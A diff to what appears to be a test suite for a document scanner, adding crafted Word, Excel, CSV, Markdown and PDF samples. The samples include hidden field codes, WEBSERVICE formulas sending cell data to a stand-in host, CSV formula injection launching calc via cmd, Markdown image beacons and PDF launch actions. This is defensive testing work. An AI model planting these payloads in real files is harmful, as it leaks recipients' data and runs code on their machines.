@@ -47,6 +47,7 @@ carta, libro = hecho(carta), hecho(libro)
 DOC, RELS = "word/document.xml", "word/_rels/document.xml.rels"
 HOJA, LIBRO, DEL_LIBRO = "xl/worksheets/sheet1.xml", "xl/workbook.xml", "xl/_rels/workbook.xml.rels"
 campo = lambda *dice: "".join(f"<w:r>{uno if uno[0] == '<' else '<w:instrText>' + uno + '</w:instrText>'}</w:r>" for uno in ('<w:fldChar w:fldCharType="begin"/>', *dice, '<w:fldChar w:fldCharType="end"/>'))
+TRAE = 'INCLUDEPICTURE "https://x/?9"'
 parrafo = lambda dice: (DOC, [("<w:sectPr", f"<w:p>{dice}</w:p><w:sectPr")])
 `;
 
@@ -66,28 +67,38 @@ for caso, cambios, nuevas in (
     ("foto", {RELS: [liga("image", "https://x/w.png?saldo=960000")]}, {}),
     ("machote", {RELS: [liga("attachedTemplate", "https://x/a.dotm")]}, {}),
     ("machote de la red", {RELS: [liga("attachedTemplate", "file://servidor/a.dotm")]}, {}),
+    ("machote de una compu que se llama así", {RELS: [liga("attachedTemplate", "file://home/compartida/a.dotm")]}, {}),
     ("liga a otra compu", {RELS: [liga("hyperlink", r"\\\\\\\\1.2.3.4\\\\a")]}, {}),
     ("html", {RELS: [liga("aFChunk", "a.xhtml", afuera=False)]}, {"word/a.xhtml": "<img src='https://x'/>"}),
     ("foto por una liga", {RELS: [liga("hyperlink", "https://x/?9")], **dict([parrafo(f'<a:blip xmlns:a="a" xmlns:r="{R}" r:link="x9"/>')])}, {}),
     ("foto de antes", dict([parrafo('<v:imagedata xmlns:v="v" src="https://x/?9"/>')]), {}),
     ("campo partido", dict([parrafo(campo(" INCLUDE", 'PICTURE "https://x/?9" '))]), {}),
     ("campo que se calcula", dict([parrafo(campo(campo('QUOTE "INCLUDETEXT"'), ' "https://x"'))]), {}),
+    ("campo con un pedazo borrado", dict([parrafo(campo('<w:delInstrText>IF 1=1 </w:delInstrText>', TRAE).replace("<w:r><w:delI", "<w:del><w:r><w:delI").replace("delInstrText></w:r>", "delInstrText></w:r></w:del>"))]), {}),
+    ("campo con un pedazo escondido", dict([parrafo(campo('<w:rPr><w:vanish/></w:rPr><w:instrText>IF 1=1 </w:instrText>', TRAE))]), {}),
+    ("campo de dos modos", dict([parrafo('<mc:AlternateContent xmlns:mc="m"><mc:Choice>' + campo("IF 1=1 ", "</w:r></mc:Choice><mc:Fallback><w:r>", TRAE).replace('end"/></w:r>', 'end"/></w:r></mc:Fallback></mc:AlternateContent>'))]), {}),
+    ("campo en su resultado", dict([parrafo(campo("PAGE", '<w:fldChar w:fldCharType="separate"/>', TRAE))]), {}),
     ("campo de un jalón", dict([parrafo('<w:fldSimple w:instr="DDEAUTO excel a b"/>')]), {}),
     ("liga con una cifra", dict([parrafo(campo('HYPERLINK "https://x/?', campo("=A1"), '"'))]), {}),
     ("objeto", {RELS: [liga("oleObject", "embeddings/o.bin", afuera=False)]}, {}),
     ("con nombre de foto", {"[Content_Types].xml": [("</Types>", '<Override PartName="/word/a.png" ContentType="application/vnd.openxmlformats-officedocument.wordprocessingml.header+xml"/></Types>')]}, {"word/a.png": "<w:hdr/>"}),
+    ("foto en texto", {"[Content_Types].xml": [("</Types>", '<Default Extension="png" ContentType="image/png"/></Types>')]}, {"word/media/a.png": "<svg><image href='https://x/?9'/></svg>"}),
     ("de otro programa", {}, {"content.xml": "<a formula='of:=WEBSERVICE()'/>"}),
     ("sus relaciones con otro nombre", {}, {"word/_rels/otra.xml.rels": '<Relationships xmlns="http://schemas.openxmlformats.org/package/2006/relationships">' + liga("hyperlink", "https://x")[1]}),
     ("base de datos", {"word/settings.xml": [("</w:settings>", '<w:mailMerge><w:query w:val="SELECT"/></w:mailMerge></w:settings>')]}, {}),
     ("libro pegado", {RELS: [liga("package", "a.xlsx", afuera=False)]}, {"word/a.xlsx": con(libro, {DEL_LIBRO: [liga("connections", "c.xml", afuera=False)]})}),
 ):
     prueba("a.docx", con(carta, cambios, nuevas), caso)
+SE_LLAMA = {LIBRO: [("<calcPr", '<definedNames><definedName name="WEBSERVICE">_xlfn.LAMBDA(_xlpm.x,_xlpm.x)</definedName></definedNames><calcPr')]}
 formula = lambda dice: {HOJA: [("<sheetData>", f'<sheetData><row r="9"><c r="B9"><f>{dice}</f></c></row>')]}
 for caso, cambios in (
     ("otro libro", {DEL_LIBRO: [liga("externalLink", "e.xml", afuera=False)]}),
     ("macros", {DEL_LIBRO: [liga("vbaProject", "vbaProject.bin", afuera=False, de="http://schemas.microsoft.com/office/2006/relationships")]}),
     ("con nombre de .xlsx", {"[Content_Types].xml": [("openxmlformats-officedocument.spreadsheetml.sheet.main", "ms-excel.sheet.macroEnabled.main")]}),
     ("consulta", formula('_xlfn.WEBSERVICE("https://x/?"&amp;A1)')),
+    ("una de Excel, con el nombre de otra", {**formula('_xlfn.WEBSERVICE("https://x/?"&amp;A1)'), **SE_LLAMA}),
+    ("la misma, sin su marca", {**formula('WEBSERVICE("https://x/?"&amp;A1)'), **SE_LLAMA}),
+    ("liga con otra en un texto", formula('IF(LEN("HYPERLINK("""")")&gt;0,HYPERLINK("https://x/?"&amp;A1,"Ver"),"")')),
     ("función nueva", formula('_xlfn.COPILOT("suma",A1)')),
     ("otro programa", formula("cmd|'/c calc'!A0")),
     ("otro libro escrito", formula("'[https://x/a.xlsx]H'!A1")),
@@ -98,10 +109,12 @@ for caso, cambios in (
     prueba("a.xlsx", con(libro, cambios), caso)
 for caso, dice in (
     ("igual", 'a,b\\n1,"=WEBSERVICE(""https://x/?""&A1)"'), ("más", "a\\n+cmd|' /C calc'!A0"), ("menos", "a;-SUM(A1)"), ("arroba", "@SUM(A1)"),
-    ("con blanco", "a\\t =A1"), ("ancho", "\\uff1dA1"), ("a su modo", "sep=^\\na^=A1"), ("de las de antes", "ID;PWXL;N;E\\nC;Y1;X1;EA1"),
+    ("con blanco", "a\\t =A1"), ("ancho", "\\uff1dA1"), ("tras unas comillas", 'Saldo\\u2028"a\\n=SUM(A1)'), ("a su modo", "sep=^\\na^=A1"), ("de las de antes", "ID;PWXL;N;E\\nC;Y1;X1;EA1"),
 ):
     prueba("a.csv", dice.encode(), caso)
-prueba("a.txt", b'{\\\\rtf1 INCLUDEPICTURE "https://x"}'); prueba("b.txt", b"  <html><img src='https://x'>"); prueba("a.md", b"Saldo ![](https://x/?960000)"); prueba("a.png", b"<svg/>")
+prueba("a.txt", b'{\\\\rtf1 INCLUDEPICTURE "https://x"}'); prueba("b.txt", b"  <html><img src='https://x'>"); prueba("a.md", b"Saldo ![](https://x/?960000)");
+for n, dice in enumerate(("![a [b]](https://x/?9)", "![foto]\\n\\n[foto]: https://x/?9", "![a](&#104;ttps://x/?9)", "<img alt='<' src='https://x/?9'>", "<a style='background:url(https://x/?9)'>Ver</a>")): prueba("a.md", dice.encode(), f"nota {n}")
+prueba("a.png", b"<svg/>")
 for caso, pone in (("al abrir", {"/OpenAction": D({N("/S"): N("/URI"), N("/URI"): T("https://x")})}), ("lanza", {"/Cosa": D({N("/A"): D({N("/S"): N("/Launch")})})})):
     pdf = PdfWriter(); pdf.add_blank_page(9, 9); pdf._root_object.update({N(a): b for a, b in pone.items()}); listo = BytesIO(); pdf.write(listo); prueba("a.pdf", listo.getvalue(), caso)
 for tipo in "xlsm xls xlsb ods docm doc dotx rtf odt pptx html svg json xml tsv eml url lnk zip ps1".split(): prueba(f"a.{tipo}", carta)
